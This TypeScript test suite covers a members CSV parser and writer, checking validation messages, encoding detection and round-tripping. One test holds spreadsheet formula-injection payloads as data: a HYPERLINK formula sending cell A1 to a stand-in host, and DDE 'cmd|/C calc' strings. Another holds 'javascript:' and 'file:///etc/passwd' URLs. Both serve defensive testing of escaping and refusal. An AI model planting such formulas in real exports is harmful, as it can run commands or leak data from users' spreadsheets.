/*
 * Exercises `parseMembersCsv` and `formatMembersCsv` through text and bytes held in memory, plus
 * the sample file from the docs. Refusals are compared as complete lists of messages, so an extra
 * problem fails a test just as a lost one does. Accepted files are checked by the members they
 * give, and the writer by reading its output back. The wording, row numbers and column names in
 * the expected messages are therefore part of what is tested and change together with the parser.
 */
import assert from 'node:assert/strict';
import fs from 'node:fs';
import { describe, it } from 'node:test';
import { fileURLToPath } from 'node:url';
import { CsvFileError } from './csvSheet';
import { formatMembersCsv, parseMembersCsv } from './membersCsv';

/**
 * Resolved from this module's own location, so the tests find the sample whatever the working
 * directory is.
 */
const SAMPLE = fileURLToPath(new URL('../../../docs/members-sample.csv', import.meta.url));
/**
 * Rows written under this header need nine cells, that is eight commas; a shorter row would be
 * refused for its missing cells instead of the fault under test.
 */
const HEADER =
  'mobile,first_name,last_name,phone1_number,email1,email2,address1_type,address1_latitude,address1_longitude';
const SPOUSE_HEADER = 'mobile,first_name,spouse_first_name,spouse_last_name,spouse_dob';

/**
 * Gives one string per problem, since the error joins them with line breaks, and an empty list
 * when the file is accepted.
 */
function problemsOf(content: string | Uint8Array): string[] {
  try {
    parseMembersCsv(content, 'm.csv');
  } catch (error) {
    // An error of another class fails the test here, so a crash in the parser cannot pass for a
    // refusal.
    assert.ok(error instanceof CsvFileError, String(error));
    return error.message.split('\n');
  }
  return [];
}

describe('the members file', () => {
  it('names the file, row and column of every bad row', () => {
    // A case is its name, one data row, the messages expected and, where the columns differ, its
    // own header. The header line is row 1, so the data row is reported as row 2.
    const cases: Array<[string, string, string[], string?]> = [
      ['missing first name', '9000000001,,Rao,9000000001,,,,,', ['m.csv: row 2, first_name: is required']],
      [
        'mobile number of 9 digits',
        '900000001,Asha,Rao,9000000001,,,,,',
        ['m.csv: row 2, mobile: must be a 10-digit mobile number (got "900000001")'],
      ],
      [
        'mobile number with letters',
        '90000000ab,Asha,Rao,,,,,,',
        ['m.csv: row 2, mobile: must be a 10-digit mobile number (got "90000000ab")'],
      ],
      [
        'phone of 11 characters',
        '9000000001,Asha,Rao,90000000011,,,,,',
        ['m.csv: row 2, phone1_number: must be a phone number of 10 characters (got "90000000011")'],
      ],
      [
        'e-mail whose domain has an underscore, in the second column',
        '9000000001,Asha,Rao,,asha@rao.in,asha@my_mail.com,,,',
        ['m.csv: row 2, email2: must be a valid e-mail address (got "asha@my_mail.com")'],
      ],
      [
        'latitude without longitude',
        '9000000001,Asha,Rao,,,,Office,18.5,',
        ['m.csv: row 2, address1_latitude: and longitude must be given together'],
      ],
      [
        'coordinates without an address type',
        '9000000001,Asha,Rao,,,,,18.5,73.8',
        ['m.csv: row 2, address1_type: is required for an address (e.g. Office, Home)'],
      ],
      [
        "spouse's last name without a first name",
        '9000000001,Asha,,Rao,',
        ['m.csv: row 2, spouse_first_name: is required for a spouse (or leave every spouse column empty)'],
        SPOUSE_HEADER,
      ],
      [
        "spouse's date of birth not a day",
        '9000000001,Asha,Vikram,Rao,1980-13-01',
        ['m.csv: row 2, spouse_dob: must be a date YYYY-MM-DD (got "1980-13-01")'],
        SPOUSE_HEADER,
      ],
    ];
    for (const [name, row, expected, header = HEADER] of cases)
      assert.deepEqual(problemsOf(`${header}\n${row}\n`), expected, name);
  });

  it('takes http and https websites and ones without a scheme, and refuses any other scheme', () => {
    const header = 'mobile,first_name,business1_name,business1_website';
    // Gives the rows different ten-digit mobiles, 9000000010, 9000000011 and so on, because a
    // repeated number would be refused on its own account. Adding 10 keeps the suffix at two
    // digits for up to 90 rows.
    const rows = (websites: string[]) =>
      websites.map((website, k) => `90000000${String(k + 10)},Asha,Acme,${website}`).join('\n');
    // Covers a scheme in capitals and an empty cell, which means no website rather than a bad one.
    assert.deepEqual(
      problemsOf(`${header}\n${rows(['https://acme.in', 'www.acme.in', 'HTTP://ACME.IN/x', ''])}\n`),
      [],
    );
    // The good address in the middle shows that one bad row neither stops the reading nor taints
    // the next: rows 2 and 4 are named, row 3 is not.
    assert.deepEqual(
      problemsOf(`${header}\n${rows(['javascript:alert(1)', 'www.acme.in', 'file:///etc/passwd'])}\n`),
      [
        'm.csv: row 2, business1_website: must be an http:// or https:// address, or one without a scheme (got "javascript:alert(1)")',
        'm.csv: row 4, business1_website: must be an http:// or https:// address, or one without a scheme (got "file:///etc/passwd")',
      ],
    );
  });

  it("counts a landline's area code towards the phone's ten characters", () => {
    const header = 'mobile,first_name,phone1_area_code,phone1_number,phone2_number';
    // Area code 20 and the eight digits of 25530011 make exactly ten.
    assert.deepEqual(problemsOf(`${header}\n9000000001,Asha,20,25530011,\n`), []);
    // The leading zero in 020 makes eleven characters. In the second row an area code without a
    // number still counts as a phone, so it is refused with two characters instead of being
    // skipped as empty.
    assert.deepEqual(
      problemsOf(`${header}\n9000000001,Asha,020,25530011,\n9000000002,Bharat,20,,9000000002\n`),
      [
        'm.csv: row 2, phone1_number: must be a phone number of 10 characters with its area code (got "02025530011")',
        'm.csv: row 3, phone1_number: must be a phone number of 10 characters with its area code (got "20")',
      ],
    );
  });

  it('refuses a mobile number twice in the file, naming both rows', () => {
    // The two rows with the same number are not neighbours, so comparing a row only with the one
    // before it would miss them. The problem is put on the later row and points back to the first.
    const content = `${HEADER}\n9000000001,Asha,Rao,,,,,,\n9000000002,Bharat,B,,,,,,\n9000000001,Asha,Again,,,,,,\n`;
    assert.deepEqual(problemsOf(content), ['m.csv: row 4, mobile: 9000000001 is already on row 2']);
  });

  it('refuses unknown or doubled columns and a missing mobile column before reading rows', () => {
    // The data row is otherwise good, so the single message comes from the header alone.
    assert.deepEqual(problemsOf('mobile,first_name,nickname\n9000000001,Asha,A\n'), [
      'm.csv: row 1, nickname: unknown column (see docs/members-csv.md)',
    ]);
    // Header problems are gathered, not stopped at the first: the columns come from left to right,
    // then the missing one. The name that appears twice is reported once.
    assert.deepEqual(problemsOf('first_name,phone1_colour,first_name\nAsha,red,A\n'), [
      'm.csv: row 1, phone1_colour: unknown column (see docs/members-csv.md)',
      'm.csv: row 1, first_name: the column appears twice',
      'm.csv: row 1, mobile: the column is missing',
    ]);
  });

  it('refuses in plain words what a spreadsheet saved otherwise, naming its row and column', () => {
    const saveAs = 'In your spreadsheet choose Save As → CSV UTF-8 (Comma delimited).';
    // Holds é and ’, which lie outside ASCII. The Windows-1252 case writes its own text with a
    // straight apostrophe, because Node's latin1 encoding cannot represent ’.
    const text = 'mobile,first_name,last_name\n9000000001,José,D’Souza\n';
    // Contents in another encoding or format are given as bytes, since a JavaScript string would
    // already be decoded and could not show the fault.
    const cases: Array<[string, string | Uint8Array, string[]]> = [
      [
        'CSV (Comma delimited), that is Windows-1252',
        Buffer.from("mobile,first_name,last_name\n9000000002,Asha,Rao\n9000000001,José,D'Souza\n", 'latin1'),
        [`m.csv: row 3, first_name: This file is not saved as UTF-8. ${saveAs}`],
      ],
      [
        'UTF-16 with its byte order mark (Unicode Text)',
        Buffer.from(`\ufeff${text}`, 'utf16le'),
        [`m.csv: This file is saved as UTF-16 (Unicode Text), not UTF-8. ${saveAs}`],
      ],
      [
        'UTF-16 without one',
        Buffer.from(text, 'utf16le'),
        [`m.csv: This file is saved as UTF-16 (Unicode Text), not UTF-8. ${saveAs}`],
      ],
      [
        'a workbook',
        Buffer.from([0x50, 0x4b, 0x03, 0x04, 0x14, 0, 6, 0, 8, 0, 0, 0, 0x21, 0]),
        [`m.csv: This is a spreadsheet workbook (.xlsx or .ods), not a CSV file. ${saveAs}`],
      ],
      [
        'semicolons, a quoted cell holding one',
        'mobile;first_name;last_name\n9000000001;Jose;"D\'Souza; Jr."\n',
        [`m.csv: row 1: The cells of this file are separated by semicolons (;), not commas. ${saveAs}`],
      ],
      [
        'a NUL in a cell',
        'mobile,first_name,last_name\n9000000001,As\0ha,Rao\n',
        ['m.csv: row 2, first_name: holds a NUL character (an invisible zero byte); retype the cell'],
      ],
      [
        'a short row',
        'mobile,first_name,last_name\n9000000001,Asha,Rao\n9000000002\n',
        [
          'm.csv: row 3, first_name: the row ends before this column: it has 1 cell(s) where the header has 3; a comma or a cell is missing',
        ],
      ],
      [
        'a value under a column without a name',
        'mobile,first_name,,\n9000000001,Asha,,\n9000000002,Bharat,,x\n',
        [
          'm.csv: row 3, column D: holds a value, but the column has no name in the header (row 1); name the column or clear it',
        ],
      ],
      [
        'blank rows and a cell over two lines before the bad row',
        'mobile,first_name,hobbies\n\n9000000001,Asha,"chess,\ncricket"\n,,\n9000000002,,\n',
        ['m.csv: row 5, first_name: is required'],
      ],
      [
        'a quote never closed',
        'mobile,first_name\n9000000001,Asha\n9000000002,"Bharat\n',
        ['m.csv: row 3: a cell opens a quote (") that is never closed; the file ends inside it'],
      ],
    ];
    // Row numbers count records, not lines of text. In the case with blank rows, the empty row 2
    // and the row of bare commas are counted, while the cell over two lines keeps its member on
    // row 3, so the bad row is 5 although it stands on the sixth line.
    for (const [name, content, expected] of cases) assert.deepEqual(problemsOf(content), expected, name);
  });

  it('reads UTF-8 with a byte order mark, and drops unnamed columns that hold nothing', () => {
    // The second data row ends after its empty last name, two cells short of the header. That is
    // accepted because only unnamed columns are missing.
    const members = parseMembersCsv(
      Buffer.from(
        '\ufeffmobile,first_name,last_name,,\n9000000001,José,D’Souza,,\n9000000002,आदित्य,\n',
        'utf8',
      ),
      'm.csv',
    );
    assert.deepEqual(
      members.map((m) => [m.mobile, m.firstName, m.lastName]),
      [
        ['9000000001', 'José', 'D’Souza'],
        ['9000000002', 'आदित्य', ''],
      ],
    );
  });

  it('guards cells a spreadsheet would run, and reads them back so that a second export is the same file', () => {
    // The sample's first member serves as the base, so it must have at least one business and one
    // address for the spreads below.
    const [member] = parseMembersCsv(fs.readFileSync(SAMPLE, 'utf8'), SAMPLE);
    // Covers the leading characters =, +, @ and -, in text as well as in negative coordinates. Two
    // values already begin with a quote: one before an equals sign, one before harmless text.
    const risky = {
      ...member!,
      firstName: '=HYPERLINK("http://x.example/?"&A1,"Click")',
      lastName: "'=already guarded",
      occupation: "+cmd|' /C calc'!A0",
      hobbies: "@SUM(1+1)*cmd|' /C calc'!A0",
      occupationName: "'90s music",
      businesses: [{ ...member!.businesses[0]!, description: "-2+3+cmd|' /C calc'!A0" }],
      addresses: [
        { ...member!.addresses[0]!, line1: '+91 20 2553 0011', latitude: -33.8688, longitude: -151.2 },
      ],
    };
    const written = formatMembersCsv([risky]);
    // Takes the second line as the member's whole row, which holds only while no cell of this
    // member contains a line break.
    const [, row] = written.split('\n');
    // The last name that already began with a quote must gain a second one. Reading takes one off
    // again, so without the addition the member's own quote would be lost.
    for (const cell of ["'=HYPERLINK", "''=already", "'+cmd", "'@SUM", "'-2+3", "'+91 20", "'-33.8688"])
      assert.ok(row!.includes(cell), cell);
    assert.ok(row!.includes(",'90s music,"), 'a quote before harmless text stays as it is');
    const read = parseMembersCsv(written, 'm.csv');
    // The coordinates must come back as numbers, so the guard has to be removed before they are
    // parsed.
    assert.deepEqual(read, [risky]);
    // Guards must not pile up: a second export that added another quote would differ here.
    assert.equal(formatMembersCsv(read), written);
  });

  it('skips empty items and makes the first item preferred when none is marked', () => {
    // The filled phone and e-mail stand in the second columns and neither is marked. The empty
    // first ones must vanish, so that the items left become first and take the preferred mark.
    const [member] = parseMembersCsv(
      'mobile,first_name,phone1_number,phone2_number,phone2_preferred,email1,email2\n9000000001,Asha,,9000000009,,,a@b.in\n',
      'm.csv',
    );
    assert.deepEqual(member?.phones, [
      { countryCode: '', areaCode: '', number: '9000000009', preferred: true },
    ]);
    assert.deepEqual(member?.emails, [{ email: 'a@b.in', preferred: true }]);
  });

  it('leaves the spouse out of a file without spouse columns and clears it on an empty row', () => {
    const [without] = parseMembersCsv('mobile,first_name\n9000000001,Asha\n', 'm.csv');
    // Tests for the key itself, because an absent spouse and a null one mean different things: no
    // spouse columns in the file, against columns left empty.
    assert.equal(without !== undefined && 'spouse' in without, false);
    // The second row also shows that spaces around a name are trimmed, that 29 February is
    // accepted in the leap year 1980, and that a blood group without a column becomes null.
    const [cleared, given] = parseMembersCsv(
      `${SPOUSE_HEADER}\n9000000001,Asha,,,\n9000000002,Bharat, Vikram ,,1980-02-29\n`,
      'm.csv',
    );
    assert.equal(cleared?.spouse, null);
    assert.deepEqual(given?.spouse, {
      firstName: 'Vikram',
      lastName: '',
      dob: '1980-02-29',
      bloodGroup: null,
    });
  });

  it('writes back the sample file as it reads it', () => {
    const sample = fs.readFileSync(SAMPLE, 'utf8');
    // The text must match exactly, so the sample has to stay in the writer's own form, including
    // its column order and quoting. A change to the output format needs the sample changed with
    // it.
    assert.equal(formatMembersCsv(parseMembersCsv(sample, SAMPLE)), sample);
  });
});
